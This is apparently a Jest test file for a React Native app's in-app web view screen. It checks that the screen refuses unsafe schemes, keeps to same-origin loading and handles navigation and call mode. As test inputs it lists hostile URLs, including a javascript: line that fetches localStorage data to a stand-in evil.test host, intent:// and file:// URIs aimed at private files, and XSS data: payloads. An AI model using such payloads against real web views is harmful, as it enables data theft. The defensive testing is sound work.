import { runInNewContext } from 'node:vm';

import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import { Linking } from 'react-native';

import { json, testServer } from '../../../test/server';
import { seiteZeigen } from '../../../test/seite';
import type { Routen } from '../app/routen';
import type { WfKern } from '../kern/kern';
import { router, umgebung, WF, type Umgebung } from '../kern/testhilfe';
import { zielOeffner, type Ziel } from '../ui/links';

// The only native-only part: a stand-in that exposes the props the page hands to the web view.
jest.mock('react-native-webview', () => {
  // Jest hoists this factory above the imports, so it fetches React and View itself instead of
  // using bindings from outside.
  const React = jest.requireActual<typeof import('react')>('react');
  const { View } = jest.requireActual<typeof import('react-native')>('react-native');
  const fake = { props: null as Record<string, unknown> | null, zurueck: 0, neu: 0 };
  const merken = (props: Record<string, unknown>) => {
    // Replaced at each render, so a test calls the callbacks of the latest render and no stale
    // closures.
    fake.props = props;
  };
  function WebView({ ref, ...props }: Record<string, unknown> & { ref?: React.Ref<unknown> }) {
    merken(props);
    // The methods just count. No history event follows a `goBack`, so a test reports the new
    // `canGoBack` itself.
    React.useImperativeHandle(ref, () => ({
      goBack: () => (fake.zurueck += 1),
      reload: () => (fake.neu += 1),
      injectJavaScript: () => undefined,
    }));
    return React.createElement(View, { testID: 'webview' });
  }
  // The state leaves through the mocked module, because the hoisted factory cannot share a
  // variable declared further down.
  return { WebView, __fake: fake };
});

/**
 * Typed by what the tests do with the props: call them as handlers, or read the address in
 * `source`.
 */
interface Fake {
  props: Record<string, (e: unknown) => unknown> & { source: { uri: string } };
  zurueck: number;
  neu: number;
}
const fake = (jest.requireMock('react-native-webview') as { __fake: Fake }).__fake;

let server: Awaited<ReturnType<typeof testServer>>;
let u: Umgebung;
let kern: WfKern;
let zuZiel: () => void;
/**
 * Targets the page wants opened natively. The array is emptied in place between tests, since the
 * opener installed in beforeEach pushes into this same one.
 */
const ziele: Ziel[] = [];

beforeEach(async () => {
  server = await testServer(
    router({
      // `server.basis` is read when a request arrives; while this route is being built, `server`
      // is not assigned yet.
      [`${WF}web`]: (_q, res) => json(res, 200, { url: `${server.basis}/wfd-einmal?t=einmal-1` }),
    }),
  );
  u = await umgebung(server.basis);
  kern = u.kern();
  // With null here, a handler called before the web view has rendered fails at once instead of
  // reaching the previous test's page.
  fake.props = null as unknown as Fake['props'];
  fake.zurueck = 0;
  fake.neu = 0;
  ziele.length = 0;
  zuZiel = zielOeffner.setzen((z) => ziele.push(z));
});

afterEach(async () => {
  // The opener and the app environment go first, the server last, so the client side is gone
  // before the server it talks to closes.
  zuZiel();
  await u.aufraeumen();
  await server.schliessen();
  jest.restoreAllMocks();
});

/** The web page over a plain start page, as the app opens it. */
async function oeffnen(params: Routen['Web']) {
  const { nav } = seiteZeigen(kern, { name: 'Web', params });
  // The web view mounts once the address is settled, so `fake.props` is filled from here on.
  await screen.findByTestId('webview');
  return { aktuell: () => nav.getCurrentRoute()?.name };
}

// Like the library: navigation state changes arrive bare, every other event as a native event.
function melden(name: string, nativeEvent: Record<string, unknown>) {
  // act applies the state updates a handler makes directly. The page title comes later, from a
  // zero-delay timer, so tests wait for it with findByRole.
  act(() => {
    fake.props[name](name === 'onNavigationStateChange' ? nativeEvent : { nativeEvent });
  });
}

/**
 * A function rather than a constant, because the server's address is known only once beforeEach
 * has run.
 */
const eigen = (pfad: string) => `${server.basis}${pfad}`;

/** The launcher's stand-in is one function for the whole file; each test counts from zero. */
function linkAbhoeren() {
  const offen = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
  offen.mockClear();
  return offen;
}

describe('WebSeite: loading', () => {
  it('loads the one-time address with the app user agent and a channel', async () => {
    await oeffnen({ adresse: eigen('/seite') });
    // The address from the server's answer is loaded, not the one the page was opened with; that
    // one travels in the request body as `ziel`, checked below.
    expect(fake.props.source.uri).toBe(`${server.basis}/wfd-einmal?t=einmal-1`);
    expect(fake.props.userAgent).toMatch(/ WendelfeldApp\/2$/);
    expect(String(fake.props.injectedJavaScriptBeforeContentLoaded)).toContain('WfApp');
    const web = server.aufrufe.find((a) => a.url.endsWith('/web'));
    expect(JSON.parse(web!.koerper.toString())).toEqual({ ziel: eigen('/seite') });
  });

  it('installs the channel before and again after the load, once per page', async () => {
    await oeffnen({ adresse: eigen('/seite') });
    const frueh = String(fake.props.injectedJavaScriptBeforeContentLoaded);
    const spaet = String(fake.props.injectedJavaScript);
    const gesendet: string[] = [];
    const hoerer: ((e: { source: unknown; data: unknown }) => void)[] = [];
    // Just enough of a window for the script: a native bridge that records, and an
    // addEventListener that keeps the listener so the test can fire it by hand.
    const fenster: Record<string, unknown> = {
      ReactNativeWebView: { postMessage: (m: string) => gesendet.push(m) },
      addEventListener: (_: string, fn: (typeof hoerer)[number]) => hoerer.push(fn),
    };
    // The early run missed this page; the late one alone must set up the channel.
    runInNewContext(spaet, { window: fenster });
    // Optional, so a missing channel shows as an empty list in the next line rather than as a
    // TypeError.
    (fenster.WfApp as { postMessage: (m: string) => void } | undefined)?.postMessage('eins');
    expect(gesendet).toEqual(['eins']);
    // Both running on one page leave one channel.
    runInNewContext(frueh, { window: fenster });
    // `source` has to be the window object itself, since the script drops messages from other
    // sources. A second installed listener would deliver "zwei" twice.
    hoerer.forEach((fn) => fn({ source: fenster, data: 'zwei' }));
    expect(hoerer).toHaveLength(1);
    expect(gesendet).toEqual(['eins', 'zwei']);
  });

  it.each([
    ['a server failure', (res: Parameters<typeof json>[0]) => json(res, 500, {})],
    [
      'an answer without an address',
      (res: Parameters<typeof json>[0]) => json(res, 200, { url: 5 }),
    ],
    [
      'an answer that is no address',
      (res: Parameters<typeof json>[0]) => json(res, 200, { url: 'javascript:alert(1)' }),
    ],
    [
      'an answer on another website',
      (res: Parameters<typeof json>[0]) =>
        json(res, 200, { url: 'https://127.0.0.1.evil.test/wfd-einmal?t=1' }),
    ],
    [
      'an answer on another port of the same host',
      (res: Parameters<typeof json>[0]) => {
        const anders = new URL(eigen('/wfd-einmal?t=1'));
        anders.port = String(Number(anders.port) + 1);
        json(res, 200, { url: anders.href });
      },
    ],
  ])('falls back to the input address on %s', async (_name, antwort) => {
    server.setzen(router({ [`${WF}web`]: (_q, res) => antwort(res) }));
    await oeffnen({ adresse: eigen('/seite') });
    expect(fake.props.source.uri).toBe(eigen('/seite'));
  });

  it('shows progress until 100 and trims the page title', async () => {
    await oeffnen({ adresse: eigen('/seite') });
    // 0.4 becomes 40 percent. At 1 the value is 100, past the limit of 99 up to which the bar is
    // drawn, so it disappears.
    melden('onLoadProgress', { progress: 0.4 });
    expect(screen.getByTestId('web-fortschritt').props['aria-valuenow']).toBe(40);
    melden('onLoadProgress', { progress: 1 });
    expect(screen.queryByTestId('web-fortschritt')).toBeNull();
    melden('onLoad', { title: 'Seite – Wendelfeld', url: eigen('/seite') });
    expect(await screen.findByRole('heading', { name: 'Seite' })).toBeTruthy();
  });

  it('keeps a given title', async () => {
    await oeffnen({ adresse: eigen('/seite'), titel: 'Hilfe' });
    // The page already has a title, so `beiFertig` returns early and this one is dropped.
    melden('onLoad', { title: 'Seite – Wendelfeld', url: eigen('/seite') });
    // Whatever the load set off has run once the progress reported after it shows.
    melden('onLoadProgress', { progress: 0.5 });
    await waitFor(() =>
      expect(screen.getByTestId('web-fortschritt').props['aria-valuenow']).toBe(50),
    );
    expect(screen.getByRole('heading', { name: 'Hilfe' })).toBeTruthy();
  });

  it('shows the error card on a main-frame failure and reloads on retry', async () => {
    await oeffnen({ adresse: eigen('/seite') });
    // The order Android uses: the load is reported first, then the error. Both arrive before the
    // title's timer can fire, and the error cancels it.
    melden('onLoad', { title: 'Webpage not available', url: eigen('/seite') });
    melden('onError', { code: -2, description: 'net::ERR' });
    expect(await screen.findByText('Die Seite ließ sich nicht laden.')).toBeTruthy();
    // Gives pending updates a chance to land, so the missing heading is not just a matter of
    // looking too early.
    await act(async () => {});
    expect(screen.queryByRole('heading', { name: 'Webpage not available' })).toBeNull();
    fireEvent.press(screen.getByText('Nochmal versuchen'));
    // The retry reaches the web view that stayed mounted under the card; a freshly mounted one
    // would not count a reload.
    await waitFor(() => expect(fake.neu).toBe(1));
    await waitFor(() => expect(screen.queryByText('Die Seite ließ sich nicht laden.')).toBeNull());
  });
});

describe('WebSeite: what the view may do', () => {
  it('reads no files, loads no plain http into https, opens no second window', async () => {
    await oeffnen({ adresse: eigen('/seite') });
    expect(fake.props).toMatchObject({
      allowFileAccess: false,
      allowFileAccessFromFileURLs: false,
      allowUniversalAccessFromFileURLs: false,
      mixedContentMode: 'never',
      setSupportMultipleWindows: false,
      javaScriptCanOpenWindowsAutomatically: false,
      // Every scheme must reach the app's rule: the library would launch the others itself.
      originWhitelist: ['*'],
    });
    expect(fake.props.onOpenWindow).toBeUndefined();
  });
});

describe('WebSeite: addresses it does not load', () => {
  const anderer = () => {
    const a = new URL(eigen('/seite'));
    a.port = String(Number(a.port) + 1);
    return a.href;
  };

  it.each([
    ['another port of the same host', anderer],
    ['a look-alike host', () => 'https://127.0.0.1.evil.test/seite'],
    ['localhost', () => eigen('/seite').replace('127.0.0.1', 'localhost')],
    ['the same host over https', () => eigen('/seite').replace('http:', 'https:')],
  ])('hands %s to the browser and closes', async (_name, adresse) => {
    const offen = linkAbhoeren();
    const { nav } = seiteZeigen(kern, { name: 'Web', params: { adresse: adresse() } });
    await waitFor(() => expect(nav.getCurrentRoute()?.name).toBe('Tor'));
    expect(offen.mock.calls.map((c) => c[0])).toEqual([adresse()]);
    expect(screen.queryByTestId('webview')).toBeNull();
    expect(server.aufrufe.filter((a) => a.url.endsWith('/web'))).toEqual([]);
  });

  it.each([
    'javascript:fetch("https://evil.test/?"+localStorage.length)',
    'data:text/html,<h1>Wendelfeld</h1>',
    'intent://scan/#Intent;scheme=zxing;package=com.evil;end',
    'file:///data/user/0/de.wendelfeld/files/schluessel',
    'mailto:team@wendelfeld.example',
  ])('refuses %j with a sentence and closes', async (adresse) => {
    const offen = linkAbhoeren();
    const { nav } = seiteZeigen(kern, { name: 'Web', params: { adresse } });
    expect(
      await screen.findByText('Diesen Link öffnet die App zu deiner Sicherheit nicht.'),
    ).toBeTruthy();
    await waitFor(() => expect(nav.getCurrentRoute()?.name).toBe('Tor'));
    expect(offen).not.toHaveBeenCalled();
    expect(screen.queryByTestId('webview')).toBeNull();
  });
});

describe('WebSeite: navigation requests', () => {
  // A refusal shows a message bar: the web view's question comes in as an event would.
  const anfrage = (url: string) => {
    let laden: unknown;
    act(() => {
      laden = fake.props.onShouldStartLoadWithRequest({
        url,
        isTopFrame: true,
        navigationType: 'click',
      });
    });
    return laden;
  };

  it('opens an own post natively and stays, and loads other own pages', async () => {
    const offen = linkAbhoeren();
    await oeffnen({ adresse: eigen('/links') });
    expect(anfrage(eigen('/feed/beitrag/5/'))).toBe(false);
    expect(ziele).toEqual([{ art: 'beitrag', id: 5 }]);
    expect(anfrage(eigen('/seite?thema=faq'))).toBe(true);
    expect(anfrage(eigen('/links'))).toBe(true);
    expect(offen).not.toHaveBeenCalled();
  });

  it('hands foreign, mail and phone addresses to the launcher and refuses them', async () => {
    const offen = linkAbhoeren();
    await oeffnen({ adresse: eigen('/links') });
    for (const url of ['https://example.org/', 'tel:+4930123456', 'mailto:hallo@example.org']) {
      expect(anfrage(url)).toBe(false);
    }
    await waitFor(() => expect(offen).toHaveBeenCalledTimes(3));
    expect(offen.mock.calls.map((c) => c[0])).toEqual([
      'https://example.org/',
      'tel:+4930123456',
      'mailto:hallo@example.org',
    ]);
    expect(anfrage('http://[kaputt')).toBe(false);
    expect(ziele).toEqual([]);
  });

  it.each([
    'javascript:parent.postMessage(localStorage.length, "*")',
    'data:text/html,<script>alert(1)</script>',
    'vbscript:msgbox(1)',
    'intent://scan/#Intent;scheme=zxing;package=com.evil;end',
    'file:///sdcard/Download/x.html',
    'content://com.android.contacts/contacts',
  ])('refuses %j with a sentence, in call mode too', async (url) => {
    const offen = linkAbhoeren();
    await oeffnen({ adresse: eigen('/anruf?wfd_anrufen=audio'), anruf: true });
    expect(anfrage(url)).toBe(false);
    expect(
      await screen.findByText('Diesen Link öffnet die App zu deiner Sicherheit nicht.'),
    ).toBeTruthy();
    expect(offen).not.toHaveBeenCalled();
  });

  it('sends another port or a look-alike host of the website to the browser', async () => {
    const offen = linkAbhoeren();
    await oeffnen({ adresse: eigen('/links') });
    const anders = new URL(eigen('/feed/beitrag/5'));
    anders.port = String(Number(anders.port) + 1);
    const fremde = [anders.href, 'https://127.0.0.1.evil.test/feed/beitrag/5'];
    for (const url of fremde) expect(anfrage(url)).toBe(false);
    await waitFor(() => expect(offen.mock.calls.map((c) => c[0])).toEqual(fremde));
    expect(ziele).toEqual([]);
  });

  it('lets frames inside the page load web content only', async () => {
    await oeffnen({ adresse: eigen('/links') });
    const rahmen = (url: string) =>
      fake.props.onShouldStartLoadWithRequest({ url, isTopFrame: false, navigationType: 'other' });
    expect(rahmen('https://video.example/einbettung')).toBe(true);
    expect(rahmen('about:blank')).toBe(true);
    for (const url of ['javascript:alert(1)', 'data:text/html,x', 'intent://x#Intent;end']) {
      expect(rahmen(url)).toBe(false);
    }
  });

  it('keeps a native link inside the view in call mode', async () => {
    await oeffnen({ adresse: eigen('/anruf?wfd_anrufen=audio'), anruf: true });
    // A post like this opens natively outside a call. Here it loads in the view, so the call page
    // is not covered by another screen.
    expect(anfrage(eigen('/feed/beitrag/5'))).toBe(true);
    expect(ziele).toEqual([]);
  });
});

describe('WebSeite: leaving', () => {
  it('goes back in the page history first, then closes', async () => {
    const seite = await oeffnen({ adresse: eigen('/seite') });
    // Stands in for the member having followed a link; the page remembers that there is history to
    // go back through.
    melden('onNavigationStateChange', { canGoBack: true, url: eigen('/links') });
    fireEvent.press(screen.getByLabelText('Zurück'));
    // The press first asks the navigator to go back. The page holds that action and steps back in
    // the web view instead, so the route stays "Web".
    expect(fake.zurueck).toBe(1);
    expect(seite.aktuell()).toBe('Web');
    melden('onNavigationStateChange', { canGoBack: false, url: eigen('/seite') });
    fireEvent.press(screen.getByLabelText('Zurück'));
    await waitFor(() => expect(seite.aktuell()).toBe('Tor'));
    // Still 1: the second press closed the page without another step in the web view.
    expect(fake.zurueck).toBe(1);
  });

  it('asks before leaving a call and stays on cancel', async () => {
    const seite = await oeffnen({ adresse: eigen('/anruf?wfd_anrufen=video'), anruf: true });
    expect(screen.queryByLabelText('Neu laden')).toBeNull();
    // There is history to go back through, yet the count stays 0 below: in call mode the back
    // button leads to the question, not to the previous web page.
    melden('onNavigationStateChange', { canGoBack: true, url: eigen('/anruf') });
    fireEvent.press(screen.getByLabelText('Zurück'));
    expect(await screen.findByText('Anruf verlassen?')).toBeTruthy();
    expect(screen.getByText('Ein laufender Anruf wird dabei beendet.')).toBeTruthy();
    fireEvent.press(screen.getByText('Abbrechen'));
    await waitFor(() => expect(screen.queryByText('Anruf verlassen?')).toBeNull());
    expect(seite.aktuell()).toBe('Web');
    expect(fake.zurueck).toBe(0);

    // Asking again also shows that the cancelled question has released its guard against double
    // presses.
    fireEvent.press(screen.getByLabelText('Zurück'));
    fireEvent.press(await screen.findByText('Verlassen'));
    await waitFor(() => expect(seite.aktuell()).toBe('Tor'));
  });

  it('closes at once on "anruf_ende" from the own website in call mode', async () => {
    const seite = await oeffnen({ adresse: eigen('/anruf?wfd_anrufen=audio'), anruf: true });
    melden('onMessage', { data: 'anruf_ende', url: 'https://example.org/' });
    // The trailing space is enough to miss, as the text is compared exactly.
    melden('onMessage', { data: 'anruf_ende ', url: eigen('/anruf') });
    // The same host on another port, or over https, is not the website's origin.
    const andererPort = new URL(eigen('/anruf'));
    andererPort.port = String(Number(andererPort.port) + 1);
    melden('onMessage', { data: 'anruf_ende', url: andererPort.href });
    melden('onMessage', { data: 'anruf_ende', url: eigen('/anruf').replace('http:', 'https:') });
    expect(seite.aktuell()).toBe('Web');
    melden('onMessage', { data: 'anruf_ende', url: eigen('/anruf') });
    await waitFor(() => expect(seite.aktuell()).toBe('Tor'));
    // The website ended the call itself, so the page leaves without its question.
    expect(screen.queryByText('Anruf verlassen?')).toBeNull();
  });

  it('ignores "anruf_ende" outside call mode', async () => {
    const seite = await oeffnen({ adresse: eigen('/seite') });
    melden('onMessage', { data: 'anruf_ende', url: eigen('/seite') });
    // A title sent after the message shows only on a page that is still open.
    melden('onLoad', { title: 'Danach', url: eigen('/seite') });
    expect(await screen.findByRole('heading', { name: 'Danach' })).toBeTruthy();
    expect(seite.aktuell()).toBe('Web');
  });
});

describe('WebSeite: huge titles', () => {
  // Seven characters of prefix and 1,048,576 hash signs; the prefix lets the heading be found
  // without comparing the whole text.
  const riesig = '[titel]' + '#'.repeat(1024 * 1024);
  it.each([
    ['given by the opener', { titel: riesig }, ''],
    ['of the loaded page', {}, `${riesig} – Wendelfeld`],
  ])('a title %s is drawn cut', async (_wo, params, seitenTitel) => {
    // The second row passes no title, so the page takes the one reported by the load. The two rows
    // thus reach the cut by separate paths, the initial state and `beiFertig`.
    await oeffnen({ adresse: eigen('/seite'), ...params });
    if (seitenTitel !== '') melden('onLoad', { title: seitenTitel, url: eigen('/seite') });
    const titel = await screen.findByRole('heading', { name: /^\[titel\]/ });
    const text = titel.props.children as string;
    // 10,000 characters are kept and the ellipsis adds one.
    expect([text.length, text.endsWith('…')]).toEqual([10_001, true]);
  });
});
